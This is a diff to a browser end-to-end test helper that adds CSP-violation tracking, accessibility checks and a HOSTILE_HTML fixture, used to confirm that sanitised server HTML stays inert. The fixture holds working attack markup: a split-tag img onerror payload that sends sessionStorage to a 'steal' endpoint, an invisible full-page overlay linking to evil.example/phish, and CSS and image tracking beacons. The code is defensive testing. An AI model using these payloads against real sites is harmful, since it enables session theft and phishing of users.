@@ -1,9 +1,10 @@
 import assert from 'node:assert/strict';
 import { mkdir } from 'node:fs/promises';
 import { dirname, join } from 'node:path';
-import { after, before, beforeEach } from 'node:test';
+import { after, afterEach, before, beforeEach } from 'node:test';
 import { fileURLToPath } from 'node:url';
 
+import { expectAccessible } from './a11y.mjs';
 import { launchBrowser } from './browser.mjs';
 
 export const APP_URL = process.env.E2E_APP_URL ?? 'http://127.0.0.1:8081';
@@ -46,7 +47,7 @@ export const receivedRequests = async (path) =>
  * browser context (a phone: `{ isMobile: true, hasTouch: true }`).
  */
 export function setupBrowser(contextOptions = {}) {
-  const ctx = { browser: null, context: null, page: null, errors: [] };
+  const ctx = { browser: null, context: null, page: null, errors: [], violations: [] };
   before(async () => {
     ctx.browser = await launchBrowser();
   });
@@ -54,9 +55,22 @@ export function setupBrowser(contextOptions = {}) {
     await ctx.context?.close();
     await resetSandbox();
     ctx.context = await ctx.browser.newContext({ viewport: { width: 390, height: 844 }, ...contextOptions });
+    ctx.violations = [];
+    // Anything the page's Content Security Policy refuses fails the journey that caused it.
+    await ctx.context.exposeBinding('__reportPolicyViolation', (_source, v) => ctx.violations.push(v));
+    await ctx.context.addInitScript(() =>
+      document.addEventListener(
+        'securitypolicyviolation',
+        (e) => window.__reportPolicyViolation(`${e.effectiveDirective} refused ${e.blockedURI}`),
+        true,
+      ),
+    );
     ctx.page = await ctx.context.newPage();
     ctx.errors = [];
     ctx.page.on('pageerror', (e) => ctx.errors.push(String(e)));
+  });
+  afterEach(() => {
+    assert.deepEqual(ctx.violations, [], 'the page broke its Content Security Policy');
   });
   after(async () => {
     await ctx.context?.close();
@@ -233,4 +247,62 @@ export function journeyTools(ctx) {
     },
     bodies: async (path) => (await receivedRequests(path)).map((r) => r.raw),
   };
+}
+
+/**
+ * Markup an attacker in control of one server text would send: a split tag that once ran
+ * script with the session in reach, an invisible link over the whole page, styling and
+ * pictures that load from elsewhere, and a sheet that lifts its block over the app.
+ */
+export const HOSTILE_HTML = {
+  splitTag:
+    `<p>Pay by bank transfer.</p><<x>img src=x onerror="fetch('http://127.0.0.1:9502/steal?'+` +
+    `encodeURIComponent(JSON.stringify(sessionStorage)));window.__pwned=1">`,
+  overlay:
+    '<a href="https://evil.example/phish" style="position:fixed;top:-100vh;left:-100vw;width:300vw;' +
+    'height:300vh;z-index:2147483647;opacity:0">.</a>',
+  tracking:
+    '<p style="background-image:u\\72l(http://evil.example/track.png)">Tracked</p>' +
+    `<p style="background-image:image-set('http://evil.example/imgset.png' 1x)">Set</p>` +
+    '<img src="http://evil.example/t.png" alt="t"><img src="about:///x" alt="a">',
+  hostSheet: '<style>:host{position:fixed;inset:0;z-index:2147483647} p{position:fixed;top:0}</style>',
+};
+
+/** Records and stops every request the page sends to another origin than the app's. */
+export async function watchOutsideRequests(page) {
+  const outside = [];
+  const own = new URL(APP_URL).origin;
+  await page.route('**/*', (route) => {
+    const url = route.request().url();
+    if (/^(data|blob):/.test(url) || new URL(url).origin === own) return route.continue();
+    outside.push(url);
+    return route.abort();
+  });
+  return outside;
+}
+
+/** What is drawn at the centre of a control is the control itself: nothing covers it. */
+export async function expectUncovered(page, id) {
+  const control = byTestId(page, id).last();
+  await control.scrollIntoViewIfNeeded();
+  const cover = await control.evaluate((el) => {
+    const r = el.getBoundingClientRect();
+    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
+    return hit && (hit === el || el.contains(hit)) ? null : (hit?.outerHTML ?? 'nothing').slice(0, 200);
+  });
+  assert.equal(cover, null, `${id} is covered`);
+}
+
+/**
+ * After hostile server HTML has been shown: no script of it ran, no request left for another
+ * host, the given controls are uncovered at their centre, and the page passes axe.
+ */
+export async function expectInertPage(ctx, outside, controls, name) {
+  // Time for a picture's error event or a fetch to fire, had anything of it been kept.
+  await ctx.page.waitForTimeout(500);
+  assert.equal(await ctx.page.evaluate(() => window.__pwned ?? null), null);
+  for (const id of controls) await expectUncovered(ctx.page, id);
+  assert.deepEqual(outside, []);
+  await expectAccessible(ctx.page, name);
+  assert.deepEqual(ctx.errors, []);
 }
